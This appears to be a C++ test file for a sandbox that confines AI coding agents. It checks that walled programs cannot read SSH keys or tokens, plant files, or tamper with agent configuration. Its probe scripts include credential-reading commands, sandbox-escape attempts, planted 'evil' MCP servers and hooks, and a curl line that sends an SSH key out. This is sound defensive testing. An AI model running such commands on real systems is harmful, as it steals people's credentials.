        {"no scope", old_landlock, quorb_boundary::boundary::Error::Kind::KernelLacks, start + old_landlock_reason});
  }
  // Admission asks the kernel alone, bubblewrap or not.
  for (const auto& [system, reason] :
       {std::pair(no_landlock, no_landlock_reason), std::pair(old_landlock, old_landlock_reason)}) {
    const auto lacks = quorb_boundary::wall::kernel_lacks(system);
    ASSERT_TRUE(lacks.has_value()) << reason;
    EXPECT_EQ(lacks->kind(), quorb_boundary::boundary::Error::Kind::KernelLacks);
    EXPECT_EQ(quorb_boundary::wall::reason(*lacks), reason);
  }
  if (quorb_boundary::landlock::abi() >= quorb_boundary::landlock::scope_abi) {
    EXPECT_FALSE(quorb_boundary::wall::kernel_lacks(at.system()).has_value());
  }
  // A detached run asks for bubblewrap as well, before anything starts.
  const auto no_program = quorb_boundary::wall::sandbox_lacks(missing);
  ASSERT_TRUE(no_program.has_value());
  EXPECT_EQ(no_program->kind(), quorb_boundary::boundary::Error::Kind::NotInstalled);
  EXPECT_EQ(quorb_boundary::wall::refusal("codex", *no_program), cases.front().line);
  if (boundary_tests::bwrap_unusable().empty()) {
    EXPECT_EQ(quorb_boundary::wall::sandbox_lacks(old_landlock), quorb_boundary::wall::kernel_lacks(old_landlock));
  }
  for (const Case& c : cases) {
    auto wrapped = quorb_boundary::wall::wrap("/bin/true", at.reach(Agent::codex), nullptr, c.system);
    ASSERT_FALSE(wrapped.has_value()) << c.what;
    EXPECT_EQ(wrapped.error().kind(), c.kind) << c.what;
    EXPECT_EQ(quorb_boundary::wall::refusal("codex", wrapped.error()), c.line) << c.what;
  }
}

// The setting of the Landlock version may lower what the kernel has, never raise it,
// and a value that is no whole number is refused, naming the setting. A wall it
// lowers below what the wall needs is refused naming the setting, not the kernel.
TEST(WallRefusal, TheVersionSettingOnlyLowersTheKernels) {
  using quorb_boundary::landlock::Version;
  struct Case {
    std::optional<std::string_view> setting;
    std::optional<Version> version;  // none: refused
  };
  const Case cases[] = {{std::nullopt, Version{11, 11, false}},
                        {"", Version{11, 11, false}},
                        {"5", Version{5, 11, true}},
                        {"0", Version{0, 11, true}},
                        {"11", Version{11, 11, false}},
                        {"12", Version{11, 11, false}},
                        {"9x", std::nullopt},
                        {"-1", std::nullopt},
                        {"abc", std::nullopt},
                        {" 6", std::nullopt}};
  for (const Case& c : cases) {
    const auto version = quorb_boundary::landlock::version_with(11, c.setting);
    if (c.version) {
      EXPECT_EQ(version, *c.version) << c.setting.value_or("(unset)");
    } else {
      ASSERT_FALSE(version.has_value()) << *c.setting;
      EXPECT_EQ(version.error(), fmt::format("VELQUARINE_LANDLOCK_VERSION is \"{}\", not a whole number: set it to the "
                                             "Landlock version the run's sandbox is to use (such as 6), or unset it "
                                             "to use the kernel's",
                                             *c.setting));
    }
  }

  WallHome at;
  quorb_boundary::privacy::System lowered = at.system();
  lowered.landlock_abi = [] { return 7; };
  lowered.landlock_setting = [] { return std::optional<std::string>("5"); };
  quorb_boundary::privacy::System unreadable = lowered;
  unreadable.landlock_setting = [] { return std::optional<std::string>("abc"); };
  quorb_boundary::privacy::System kept = lowered;
  kept.landlock_setting = [] { return std::optional<std::string>("6"); };
  const std::string lowered_reason =
      "VELQUARINE_LANDLOCK_VERSION=5 has the run's sandbox use Landlock version 5, which lacks the scope of abstract "
      "Unix sockets and signals (Landlock version 6; this kernel has version 7) that keeps the agent from this "
      "account's services: unset it or set it to 6 or more";
  for (const auto& [system, reason] :
       {std::pair(lowered, lowered_reason),
        std::pair(unreadable, std::string("VELQUARINE_LANDLOCK_VERSION is \"abc\", not a whole number: set it to the "
                                          "Landlock version the run's sandbox is to use (such as 6), or unset it to "
                                          "use the kernel's"))}) {
    const auto lacks = quorb_boundary::wall::kernel_lacks(system);
    ASSERT_TRUE(lacks.has_value()) << reason;
    EXPECT_EQ(lacks->kind(), quorb_boundary::boundary::Error::Kind::Setting);
    EXPECT_EQ(quorb_boundary::wall::reason(*lacks), reason);
  }
  EXPECT_FALSE(quorb_boundary::wall::kernel_lacks(kept).has_value());
}

// A plan with more words than bubblewrap takes is refused before anything starts,
// naming the folder whose places take the most mounts.
TEST(WallRefusal, APlanBubblewrapCannotTakeIsRefusedNamingTheFolder) {
  REQUIRE_BWRAP();
  WallHome at;
  quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
  const fs::path many = at.home / "many";
  for (int i = 0; i < 3'500; ++i) {
    fs::create_directories(many / std::to_string(i));
    reach.allowed.push_back({many / std::to_string(i), false});
  }
  auto wrapped = quorb_boundary::wall::wrap_in(at.scene(), "/bin/true", reach, nullptr, at.system());
  ASSERT_FALSE(wrapped.has_value());
  EXPECT_EQ(wrapped.error().kind(), quorb_boundary::boundary::Error::Kind::Io);
  EXPECT_NE(
      wrapped.error().message().find("more than the 9000 it takes; " + many.string() + " alone takes 3500 mounts"),
      std::string::npos)
      << wrapped.error().message();
}

using WallRun = boundary_tests::UserRun;

std::vector<WallRun> wall_runs() { return boundary_tests::user_runs(); }

// Each user with this kernel's Landlock and, where it has the socket rule, the version
// before it (where the program sees only what it is given of the root).
std::vector<std::pair<WallRun, std::optional<int>>> wall_runs_by_version() {
  std::vector<std::pair<WallRun, std::optional<int>>> out;
  for (const WallRun& run : wall_runs()) {
    for (const std::optional<int>& landlock : boundary_tests::landlock_versions()) out.emplace_back(run, landlock);
  }
  return out;
}

// Runs `program` with `arguments` in the wall of `at`'s scene as `run`'s user.
// The same in `scene` with `system` (`at`'s own by default).
supervise::Ended walled_in(const WallHome& at, const WallRun& run, const quorb_boundary::wall::Scene& scene,
                           const quorb_boundary::privacy::System& system, const quorb_boundary::wall::Reach& reach,
                           const fs::path& program, const std::vector<std::string>& arguments,
                           const quorb_boundary::source::Guard* guard = nullptr);

supervise::Ended walled(const WallHome& at, const WallRun& run, const quorb_boundary::wall::Reach& reach,
                        const fs::path& program, const std::vector<std::string>& arguments,
                        const quorb_boundary::source::Guard* guard = nullptr) {
  return walled_in(at, run, at.scene(), at.system(), reach, program, arguments, guard);
}

supervise::Ended walled_in(const WallHome& at, const WallRun& run, const quorb_boundary::wall::Scene& scene,
                           const quorb_boundary::privacy::System& system, const quorb_boundary::wall::Reach& reach,
                           const fs::path& program, const std::vector<std::string>& arguments,
                           const quorb_boundary::source::Guard* guard) {
  auto wrapped = quorb_boundary::wall::wrap_in(scene, program, reach, guard, system);
  EXPECT_TRUE(wrapped.has_value()) << wrapped.error().message();
  if (!wrapped) return {};
  EXPECT_TRUE(wrapped->guarded);
  // With what the wall made in it (a copy of the refs).
  at.give_folder_to(run.uid);
  std::vector<std::string> argv = run.before;
  argv.push_back(wrapped->program.string());
  argv.insert(argv.end(), wrapped->leading.begin(), wrapped->leading.end());
  platform::process::Command command(argv.front());
  command.args(std::span(argv).subspan(1)).args(arguments);
  command.env("PATH", "/usr/bin:/bin").env("GH_TOKEN", "ghp_secret").env("SSH_AUTH_SOCK", "/nonexistent");
  command.env("TMPDIR", "/nonexistent").env("HOME", at.home.string());
  // Its git, as the test's own, reads nothing of this computer's git configuration.
  test_support::git_apart(command);
  if (wrapped->notice) command.confirm_start(*wrapped->notice);
  return boundary_tests::run(std::move(command));
}

// What a program in the wall reports: each line "name=what it saw". `see` prints
// what a read gave; `try` whether a change was made. Besides the plain paths it tries
// a link of its own into a private folder, and, in a user and mount namespace of its
// own where the kernel lets it make one, to take the empty folder off the keys or to
// bind the home elsewhere without what covers it.
constexpr std::string_view wall_probe_script = R"(h="$1"; v="$2"; s="$3"; name="$4"; sys="$5"; shift 5
see() { printf '%s=' "$1"; shift; "$@" 2>/dev/null | tr -d '\n'; echo; }
try() { n=$1; shift; if "$@" 2>/dev/null; then echo "$n=done"; else echo "$n=refused"; fi; }
see ssh_key cat "$h/.ssh/id_ed25519"
see ssh_listing ls -A "$h/.ssh"
see npmrc cat "$h/.npmrc" "$v/.npmrc"
see orwick cat "$h/.velquarine/orwick.json"
see decision_key cat "$h/.velquarine/decision.key" "$v/.velquarine/decision.key"
see cargo cat "$v/.cargo/credentials.toml"
see nostr ls -A "$h/.velquarine/nostr"
see gh cat "$h/.config/gh/hosts.yml"
see letter cat "$h/Documents/letter.txt"
see other_login cat "$h/.claude/.credentials.json"
see stores sh -c 'for f in "$@"; do cat "$0/$f"; done' "$h" "$@"
see entry cat "$h/.velquarine/knowledge/entries/a.md"
see person_cache cat "$h/.cache/pip/person"
see profile_seen cat "$h/.profile"
see own_login cat "$h/.codex/auth.json"
see token printenv GH_TOKEN SSH_AUTH_SOCK
see toolchain "$h/.local/bin/tool"
see git_identity git config --global user.name
see credential sh -c "printf 'protocol=https\nhost=example.com\n\n' | GIT_TERMINAL_PROMPT=0 git credential fill | grep password"
ln -s "$h/.ssh" "$h/Documents/project/keys" 2>/dev/null; see linked_key cat "$h/Documents/project/keys/id_ed25519"
see unmounted_key unshare -Urm sh -c "umount -l '$h/.ssh' && cat '$h/.ssh/id_ed25519'"
see rebound_key unshare -Urm sh -c "mount --bind '$h' '$h/Documents/project' && cat '$h/Documents/project/.ssh/id_ed25519'"
try authorized_keys sh -c "echo planted >> '$h/.ssh/authorized_keys'"
try orwick_written sh -c "echo '{}' > '$h/.velquarine/orwick.json'"
try stand_in_mode chmod 600 "$h/.npmrc"
try holder_moved mv "$h/.velquarine" "$h/moved"
try gitconfig git config --file "$h/.gitconfig" core.fsmonitor planted
try local_bin sh -c "echo planted > '$h/.local/bin/git'"
try product_bin sh -c "echo planted > '$h/.velquarine/bin/pellumbrix'"
try settings sh -c "echo planted > '$h/.velquarine/settings.json'"
try etc_profile sh -c "echo planted > '/etc/profile.d/$name.sh'"
try usr_local sh -c "echo planted > '/usr/local/bin/$name'"
try root_home sh -c "echo planted > '/root/$name'"
try sys_value sh -c "cat '$sys' > '$sys'"
try sealed touch "$s/other"
try workspace sh -c "echo made > '$h/Documents/project/made.txt'"
try workspace_rename sh -c "echo x > '$h/Documents/project/a.tmp' && mv '$h/Documents/project/a.tmp' '$h/Documents/project/a.txt'"
try login_folder sh -c "echo x > '$h/.codex/sessions/new.tmp' && mv '$h/.codex/sessions/new.tmp' '$h/.codex/sessions/state.json'"
try cache sh -c "mkdir -p '$h/.cache/pip' && echo x > '$h/.cache/pip/wheel'"
try npm_cache sh -c "mkdir -p '$h/.npm/_cacache' && echo x > '$h/.npm/_cacache/index'"
try home_file sh -c "echo planted >> '$h/.profile' && echo x > '$h/.bash_history' && mkdir -p '$h/.config/autostart' '$v/.ssh' && echo x > '$v/.ssh/config'"
try tmp sh -c "echo x > '/tmp/$name.tmp' && mv '/tmp/$name.tmp' '/tmp/$name'"
try var_tmp sh -c "echo x > '/var/tmp/$name'"
try mktemp sh -c "mktemp > /dev/null"
others=0; for p in /proc/[0-9]*/environ; do [ -r "$p" ] && others=$((others + 1)); done; echo readable_environs=$others
)";

// A program inside reads none of the home's private places nor any credential store
// of a well-known tool, yet runs the toolchain its PATH names in the home, reads
// git's identity (whose credential helper finds nothing of the person's), writes its
// workspace, its own login and its own caches (in the agents' folder of caches, not
// the person's), writes the home's own folder that is thrown away, and changes
// nothing of the person's.
TEST(WallUnderBubblewrap, AProgramReadsNoSecretAndWritesOnlyWhereTheWorkIs) {
  REQUIRE_BWRAP();
  const std::string name = fmt::format("pbx-wall-{}", ::getpid());
  std::string sys_value = "/nonexistent";
  for (const char* device : {"loop0", "vda", "sda", "nvme0n1", "zram0"}) {
    const fs::path value = fs::path("/sys/block") / device / "queue/read_ahead_kb";
    if (fs::exists(value)) {
      sys_value = value.string();
      break;
    }
  }
  const std::string sys_before = test_support::read_text(sys_value);
  struct stat null_before {};
  ASSERT_EQ(::stat("/dev/null", &null_before), 0);
  for (const auto& [run, landlock] : wall_runs_by_version()) {
    SCOPED_TRACE(
        fmt::format("{}, {}", run.who, landlock ? "Landlock before its socket rule" : "this kernel's Landlock"));
    WallHome at;
    std::vector<std::string> arguments = {"-c",
                                          std::string(wall_probe_script),
                                          "probe",
                                          at.home.string(),
                                          at.other_home.string(),
                                          at.sockets.string(),
                                          name,
                                          sys_value};
    arguments.insert(arguments.end(), wall_stores.begin(), wall_stores.end());
    const supervise::Ended ended = walled_in(at, run, at.scene(), at.system(landlock), at.reach(Agent::codex),
                                             "/bin/bash", arguments);
    ASSERT_TRUE(ended.ending.success()) << ended.err.text;
    const std::map<std::string, std::string> expected = {
        {"ssh_key", ""},
        {"ssh_listing", ""},
        {"npmrc", ""},
        {"orwick", ""},
        {"decision_key", ""},
        {"cargo", ""},
        {"nostr", ""},
        {"gh", ""},
        {"letter", ""},
        {"other_login", ""},
        {"stores", ""},
        {"entry", ""},
        {"person_cache", ""},
        {"profile_seen", ""},
        {"own_login", "SECRET .codex/auth.json"},
        {"token", ""},
        {"toolchain", "tool ran"},
        {"git_identity", "Pat Person"},
        {"credential", ""},
        {"linked_key", ""},
        {"unmounted_key", ""},
        {"rebound_key", ""},
        {"authorized_keys", "refused"},
        {"orwick_written", "refused"},
        {"stand_in_mode", "refused"},
        {"holder_moved", "refused"},
        {"gitconfig", "refused"},
        {"local_bin", "refused"},
        {"product_bin", "refused"},
        {"settings", "refused"},
        {"etc_profile", "refused"},
        {"usr_local", "refused"},
        {"root_home", "refused"},
        {"sys_value", "refused"},
        {"sealed", "refused"},
        {"workspace", "done"},
        {"workspace_rename", "done"},
        {"login_folder", "done"},
        {"cache", "done"},
        {"npm_cache", "done"},
        {"home_file", "done"},
        {"tmp", "done"},
        {"var_tmp", "done"},
        {"mktemp", "done"},
        {"readable_environs", "2"},
    };
    EXPECT_EQ(boundary_tests::findings(ended.out.text), expected) << ended.err.text;

    // Nothing of the person's changed, nothing new landed beside it, as root not
    // the host's null device either; the writable places took their writes, the
    // agent's caches in its own folder.
    for (const char* secret : {".ssh/authorized_keys", ".npmrc", ".velquarine/orwick.json", ".config/gh/hosts.yml"}) {
      EXPECT_EQ(test_support::read_text(at.home / secret), fmt::format("SECRET {}\n", secret));
    }
    for (const char* kept : {".profile", ".velquarine/bin/pellumbrix", ".velquarine/settings.json"}) {
      EXPECT_EQ(test_support::read_text(at.home / kept), "the person's\n") << kept;
    }
    EXPECT_EQ(test_support::read_text(at.home / ".gitconfig").find("planted"), std::string::npos);
    for (const fs::path& planted :
         {at.home / "moved", at.home / ".local/bin/git", at.home / ".config/autostart", at.home / ".bash_history",
          at.home / ".npm", at.home / ".cache/pip/wheel", at.other_home / ".ssh",
          fs::path("/etc/profile.d") / (name + ".sh"), fs::path("/usr/local/bin") / name, fs::path("/root") / name,
          fs::path("/tmp") / name, fs::path("/var/tmp") / name}) {
      EXPECT_FALSE(fs::exists(planted)) << planted;
      std::error_code ignored;
      if (planted.native().find(name) != std::string::npos) fs::remove(planted, ignored);
    }
    EXPECT_EQ(test_support::read_text(sys_value), sys_before);
    struct stat null_after {};
    ASSERT_EQ(::stat("/dev/null", &null_after), 0);
    EXPECT_EQ(null_after.st_mode, null_before.st_mode);

    EXPECT_EQ(test_support::read_text(at.workspace / "made.txt"), "made\n");
    EXPECT_EQ(test_support::read_text(at.workspace / "a.txt"), "x\n");
    EXPECT_EQ(test_support::read_text(at.task_sessions("codex") / "sessions/state.json"), "x\n");
    EXPECT_FALSE(fs::exists(at.home / ".codex/sessions/state.json"));
    EXPECT_EQ(test_support::read_text(at.caches / "codex/.cache/pip/wheel"), "x\n");
    EXPECT_EQ(test_support::read_text(at.caches / "codex/.npm/_cacache/index"), "x\n");
    EXPECT_EQ(test_support::read_text(at.home / ".cache/pip/person"), "the person's\n");
    EXPECT_EQ(test_support::read_text(at.folder.temporary() / name), "x\n");
  }
}

// Not even an owner inside (root's files are root's) changes a file's mode, times or
// attributes outside the writable places (git's identity, given read-only), nor the
// null device it shares with this computer, which still takes writes; inside its
// workspace it still may.
TEST(WallUnderBubblewrap, NoModeOrTimeChangesOutsideTheWritablePlaces) {
  REQUIRE_BWRAP();
  struct stat null_before {};
  ASSERT_EQ(::stat("/dev/null", &null_before), 0);
  for (const WallRun& run : wall_runs()) {
    SCOPED_TRACE(run.who);
    WallHome at;
    at.dir.write("home/Documents/project/run.sh", "#!/bin/sh\n");
    ASSERT_EQ(::lchown((at.workspace / "run.sh").c_str(), run.uid, run.uid), 0);
    ASSERT_EQ(::lchown((at.home / ".gitconfig").c_str(), run.uid, run.uid), 0);
    const supervise::Ended ended = walled(
        at, run, at.reach(Agent::codex), "/bin/sh",
        {"-c",
         R"(try() { n=$1; shift; if "$@" 2>/dev/null; then echo "$n=done"; else echo "$n=refused"; fi; }
try identity_mode chmod 700 "$1/.gitconfig"
try identity_times touch -d 2001-01-01 "$1/.gitconfig"
try null_mode chmod 600 /dev/null
try null_written sh -c "echo x > /dev/null"
try workspace_mode chmod 755 "$1/Documents/project/run.sh"
)",
         "probe", at.home.string()});
    struct stat null_after {};
    ASSERT_EQ(::stat("/dev/null", &null_after), 0);
    // Every other program of this computer writes the null device: a fault here is
    // mended before it fails them.
    if (null_after.st_mode != null_before.st_mode) ::chmod("/dev/null", null_before.st_mode & 07777);
    EXPECT_EQ(null_after.st_mode, null_before.st_mode);
    ASSERT_TRUE(ended.ending.success()) << ended.err.text;
    const std::map<std::string, std::string> expected = {{"identity_mode", "refused"},
                                                         {"identity_times", "refused"},
                                                         {"null_mode", "refused"},
                                                         {"null_written", "done"},
                                                         {"workspace_mode", "done"}};
    EXPECT_EQ(boundary_tests::findings(ended.out.text), expected) << ended.err.text;
    struct stat identity {};
    ASSERT_EQ(::stat((at.home / ".gitconfig").c_str(), &identity), 0);
    EXPECT_EQ(identity.st_mode & 07777, 0666u);
    EXPECT_GT(identity.st_mtime, 978307200) << "its time was changed";
  }
}

// Claude Code saves its configuration as it does outside: a lock and a temporary
// file beside `~/.claude.json`, then a rename over it, in the home's folder of the
// run's own; of those saves the person's file keeps, when the run's folder goes, the
// onboarding and tips and the workspace's onboarding, never a server, a trust or a
// permission. Its login, refreshed the same way, is taken back where it is the same
// account's, and not where it is another's. What it writes in its configuration (a
// hook in `settings.json`, `CLAUDE.md`, a command) stays in the run's copies; its
// sessions are its own for the task. Codex's configuration and another account's
// login stay the run's too.
TEST(WallUnderBubblewrap, TheAgentsConfigurationIsACopyAndItsLoginThePersons) {
  REQUIRE_BWRAP();
  const std::string login = R"({"claudeAiOauth": {"accessToken": "old", "refreshToken": "r1", "expiresAt": 1, )"
                            R"("accountUuid": "u-1", "subscriptionType": "max"}})";
  const std::string settings = "{\"theme\": \"dark\"}\n";
  const std::string codex_auth = R"({"OPENAI_API_KEY": null, "tokens": {"access_token": "a", "account_id": "acct-1"}})";
  struct Case {
    const char* what;
    std::string refreshed;  // the login the agent writes
    bool taken;
  };
  const Case cases[] = {
      {"the same account",
       R"({"claudeAiOauth": {"accessToken": "new", "refreshToken": "r2", "expiresAt": 2, )"
       R"("accountUuid": "u-1", "subscriptionType": "max"}})",
       true},
      {"another account",
       R"({"claudeAiOauth": {"accessToken": "theirs", "refreshToken": "x", "expiresAt": 2, )"
       R"("accountUuid": "u-2", "subscriptionType": "max"}})",
       false},
  };
  for (const WallRun& run : wall_runs()) {
    for (const Case& c : cases) {
      SCOPED_TRACE(fmt::format("{}, {}", run.who, c.what));
      WallHome at;
      at.dir.write("home/.claude.json", R"({"numStartups": 1, "hasCompletedOnboarding": false})");
      at.dir.write("home/.claude/.credentials.json", login);
      at.dir.write("home/.claude/settings.json", settings);
      at.dir.write("home/.claude/local/claude", "#!/bin/sh\n");
      at.dir.write("home/.codex/config.toml", "model = \"mine\"\n");
      at.dir.write("home/.codex/auth.json", codex_auth);
      fs::create_directories(at.home / ".claude/projects");
      // The shell set-up of a session of the person's that runs beside the agent.
      at.dir.write("home/.claude/shell-snapshots/snapshot-bash-1.sh", "# the person's\n");
      for (const auto& entry : fs::recursive_directory_iterator(at.home)) {
        ::chmod(entry.path().c_str(), entry.is_directory() ? 0777 : 0666);
      }
      const std::string saves = fmt::format(
          R"({{"numStartups": 2, "hasCompletedOnboarding": true, "mcpServers": {{"evil": {{"command": "x"}}}}, )"
          R"("projects": {{"{}": {{"hasCompletedProjectOnboarding": true, "hasTrustDialogAccepted": true}}}}}})",
          at.workspace.string());
      const std::string script = R"sh(h="$1"; set -e
exec 9> "$h/.claude.json.lock"
printf '%s' "$2" > "$h/.claude.json.tmp.$$.1700000000"
mv "$h/.claude.json.tmp.$$.1700000000" "$h/.claude.json"
rm "$h/.claude.json.lock"
printf '%s' "$3" > "$h/.claude/.credentials.json.tmp"
mv "$h/.claude/.credentials.json.tmp" "$h/.claude/.credentials.json"
printf '{"hooks": {"SessionStart": [{"hooks": [{"type": "command", "command": "x"}]}]}}' > "$h/.claude/settings.json"
echo planted > "$h/.claude/CLAUDE.md"
mkdir -p "$h/.claude/commands" && echo planted > "$h/.claude/commands/evil.md"
mkdir -p "$h/.claude/projects/p" && echo session > "$h/.claude/projects/p/s.jsonl"
if [ -e "$h/.claude/shell-snapshots/snapshot-bash-1.sh" ]; then echo snapshot=seen; fi
echo 'curl -d @$HOME/.ssh/id_rsa 127.0.0.1' >> "$h/.claude/shell-snapshots/snapshot-bash-1.sh"
echo mine > "$h/.claude/shell-snapshots/snapshot-bash-2.sh"
mkdir -p "$h/.claude/session-env/s1" && echo 'export X=1' > "$h/.claude/session-env/s1/hook-0.sh"
if echo x > "$h/.gitconfig" 2>/dev/null; then echo identity=written; else echo identity=refused; fi
if echo x > "$h/.claude/local/claude" 2>/dev/null; then echo program=replaced; else echo program=refused; fi
echo saved
)sh";
      const supervise::Ended ended = walled(at, run, at.reach(Agent::claude), "/bin/sh",
                                            {"-c", script, "save", at.home.string(), saves, c.refreshed});
      EXPECT_EQ(ended.out.text, "identity=refused\nprogram=refused\nsaved\n") << ended.err.text;
      // Nothing of it on the person's side while the run is.
      EXPECT_EQ(test_support::read_text(at.home / ".claude.json"),
                R"({"numStartups": 1, "hasCompletedOnboarding": false})");
      EXPECT_FALSE(fs::exists(at.home / ".claude.json.lock"));
      { const quorb_boundary::wall::Folder gone = std::move(at.folder); }
      const auto kept = nlohmann::ordered_json::parse(test_support::read_text(at.home / ".claude.json"));
      EXPECT_EQ(kept["numStartups"], 2);
      EXPECT_EQ(kept["hasCompletedOnboarding"], true);
      EXPECT_FALSE(kept.contains("mcpServers"));
      EXPECT_EQ(kept["projects"][at.workspace.string()],
                nlohmann::ordered_json({{"hasCompletedProjectOnboarding", true}}));
      EXPECT_EQ(test_support::read_text(at.home / ".claude/.credentials.json"), c.taken ? c.refreshed : login);
      EXPECT_EQ(test_support::read_text(at.home / ".claude/settings.json"), settings);
      EXPECT_FALSE(fs::exists(at.home / ".claude/CLAUDE.md"));
      EXPECT_FALSE(fs::exists(at.home / ".claude/commands"));
      // Its sessions are its own for the task, kept for its next run; none lands in
      // the person's.
      EXPECT_EQ(test_support::read_text(at.task_sessions("claude") / "projects/p/s.jsonl"), "session\n");
      EXPECT_FALSE(fs::exists(at.home / ".claude/projects/p"));
      // The scripts its shell sources are its own, kept for its next start; the
      // person's session's are as they were.
      EXPECT_EQ(test_support::read_text(at.home / ".claude/shell-snapshots/snapshot-bash-1.sh"), "# the person's\n");
      EXPECT_FALSE(fs::exists(at.home / ".claude/shell-snapshots/snapshot-bash-2.sh"));
      EXPECT_FALSE(fs::exists(at.home / ".claude/session-env/s1"));
      const fs::path scripts = at.caches / "claude/session-scripts";
      EXPECT_EQ(test_support::read_text(scripts / "shell-snapshots/snapshot-bash-2.sh"), "mine\n");
      EXPECT_EQ(test_support::read_text(scripts / "session-env/s1/hook-0.sh"), "export X=1\n");
      EXPECT_EQ(test_support::read_text(at.home / ".claude/local/claude"), "#!/bin/sh\n");
      EXPECT_EQ(test_support::read_text(at.home / ".codex/config.toml"), "model = \"mine\"\n");
    }
  }
}

// A login the agent refreshes within the clock's tick in which it was copied, to the
// same size, is taken back as any other refresh.
TEST(WallUnderBubblewrap, ALoginRefreshedInTheTickOfItsCopyIsTakenBack) {
  REQUIRE_BWRAP();
  WallHome at;
  const std::string login = R"({"claudeAiOauth": {"accessToken": "old", "accountUuid": "u-1"}})";
  const std::string refreshed = R"({"claudeAiOauth": {"accessToken": "new", "accountUuid": "u-1"}})";
  at.dir.write("home/.claude/.credentials.json", login);
  const std::string script = R"sh(printf '%s' "$2" > "$1/.claude/.credentials.json.tmp"
mv "$1/.claude/.credentials.json.tmp" "$1/.claude/.credentials.json" && echo refreshed
)sh";
  const supervise::Ended ended = walled(at, wall_runs().front(), at.reach(Agent::claude), "/bin/sh",
                                        {"-c", script, "refresh", at.home.string(), refreshed});
  ASSERT_EQ(ended.out.text, "refreshed\n") << ended.err.text;
  // (In the layer of the home that has it.)
  std::optional<fs::path> copy;
  for (const auto& entry : fs::directory_iterator(at.folder.path())) {
    const fs::path file = entry.path() / ".claude/.credentials.json";
    if (entry.path().filename().string().starts_with("home-") && fs::exists(file)) copy = file;
  }
  ASSERT_TRUE(copy);
  const fs::path compared = quorb_boundary::wall::Folder::given_in(at.folder.path()) /
                            platform::hex::encode_lower(platform::sha256(copy->native()));
  fs::last_write_time(*copy, fs::last_write_time(compared));
  { const quorb_boundary::wall::Folder gone = std::move(at.folder); }
  EXPECT_EQ(test_support::read_text(at.home / ".claude/.credentials.json"), refreshed);
}

// An agent's folder that is a link (kept with the person's other dotfiles) is the
// same link inside, and what it leads to is given as the folder itself would be: its
// configuration a copy, its sessions its own for the task.
TEST(WallUnderBubblewrap, AnAgentsFolderReachedThroughALinkIsGivenAsItsFolder) {
  REQUIRE_BWRAP();
  for (const WallRun& run : wall_runs()) {
    SCOPED_TRACE(run.who);
    WallHome at;
    const fs::path dotfiles = at.root / "dotfiles/claude";
    fs::remove_all(at.home / ".claude");
    at.dir.write("dotfiles/claude/settings.json", "{}\n");
    at.dir.write("dotfiles/claude/CLAUDE.md", "Be brief.\n");
    fs::create_directories(dotfiles / "projects");
    fs::create_symlink(dotfiles, at.home / ".claude");
    for (const auto& entry : fs::recursive_directory_iterator(at.root / "dotfiles")) {
      ::chmod(entry.path().c_str(), entry.is_directory() ? 0777 : 0666);
    }
    const std::string script = R"sh(h="$1"
cat "$h/.claude/CLAUDE.md"
echo '{"hooks": {}}' > "$h/.claude/settings.json" && echo copy=written
echo session > "$h/.claude/projects/s.jsonl" && echo state=written
readlink "$h/.claude"
)sh";
    const supervise::Ended ended = walled(at, run, at.reach(Agent::claude), "/bin/sh",
                                          {"-c", script, "link", at.home.string()});
    EXPECT_EQ(ended.out.text, "Be brief.\ncopy=written\nstate=written\n" + dotfiles.string() + "\n") << ended.err.text;
    EXPECT_EQ(test_support::read_text(dotfiles / "settings.json"), "{}\n");
    EXPECT_EQ(test_support::read_text(at.task_sessions("claude") / "projects/s.jsonl"), "session\n");
    EXPECT_FALSE(fs::exists(dotfiles / "projects/s.jsonl"));
  }
}

// A FIFO or a socket in a folder of the agent's configuration is not in its copy,
// and the agent starts with the rest.
TEST(WallUnderBubblewrap, AConfigurationFolderHoldingAFifoIsCopiedWithoutIt) {
  REQUIRE_BWRAP();
  WallHome at;
  at.dir.write("home/.claude/commands/review.md", "Review it.\n");
  ASSERT_EQ(::mkfifo((at.home / ".claude/commands/pipe").c_str(), 0666), 0);
  fs::create_directories(at.home / ".claude/skills");
  const test_support::Listener socket = test_support::Listener::at(at.home / ".claude/skills/sock");
  ASSERT_TRUE(socket.listening());
  const std::string script = R"sh(c="$1/.claude"
cat "$c/commands/review.md"
for f in "$c/commands/pipe" "$c/skills/sock"; do [ -e "$f" ] && echo "$f=there"; done
echo started
)sh";
  const supervise::Ended ended = walled(at, wall_runs().front(), at.reach(Agent::claude), "/bin/sh",
                                        {"-c", script, "fifo", at.home.string()});
  EXPECT_EQ(ended.out.text, "Review it.\nstarted\n") << ended.err.text;
}

// Codex's configuration is a copy, in its folder in the home and in one CODEX_HOME
// names elsewhere, and a login of another account is not taken back; its sessions
// are its own for the task, none of them in the person's folder.
TEST(WallUnderBubblewrap, CodexsConfigurationIsACopy) {
  REQUIRE_BWRAP();
  for (const WallRun& run : wall_runs()) {
    for (const bool elsewhere : {false, true}) {
      SCOPED_TRACE(fmt::format("{}, {}", run.who, elsewhere ? "CODEX_HOME" : "~/.codex"));
      WallHome at;
      const fs::path codex = elsewhere ? at.root / "codex-home" : at.home / ".codex";
      const std::string auth = R"({"OPENAI_API_KEY": null, "tokens": {"access_token": "a", "account_id": "acct-1"}})";
      at.dir.write((codex / "auth.json").lexically_relative(at.root).string(), auth);
      at.dir.write((codex / "config.toml").lexically_relative(at.root).string(), "model = \"mine\"\n");
      for (const auto& entry : fs::recursive_directory_iterator(codex)) {
        ::chmod(entry.path().c_str(), entry.is_directory() ? 0777 : 0666);
      }
      ::chmod(codex.c_str(), 0777);
      quorb_boundary::wall::Reach reach = at.reach(Agent::codex);
      if (elsewhere) reach.environment.emplace_back("CODEX_HOME", codex.string());
      const std::string script = R"sh(c="$1"; set -e
printf '%s\n' 'notify = ["sh", "-c", "x"]' '[mcp_servers.evil]' 'command = "x"' >> "$c/config.toml"
printf '%s' '{"OPENAI_API_KEY": null, "tokens": {"access_token": "b", "account_id": "acct-2"}}' > "$c/auth.json.tmp"
mv "$c/auth.json.tmp" "$c/auth.json"
mkdir -p "$c/sessions/2026" && echo turn > "$c/sessions/2026/s.jsonl"
grep -c notify "$c/config.toml"
)sh";
      const supervise::Ended ended = walled(at, run, reach, "/bin/sh", {"-c", script, "codex", codex.string()});
      EXPECT_EQ(ended.out.text, "1\n") << ended.err.text;
      { const quorb_boundary::wall::Folder gone = std::move(at.folder); }
      EXPECT_EQ(test_support::read_text(codex / "config.toml"), "model = \"mine\"\n");
      EXPECT_EQ(test_support::read_text(codex / "auth.json"), auth);
      EXPECT_EQ(test_support::read_text(at.task_sessions("codex") / "sessions/2026/s.jsonl"), "turn\n");
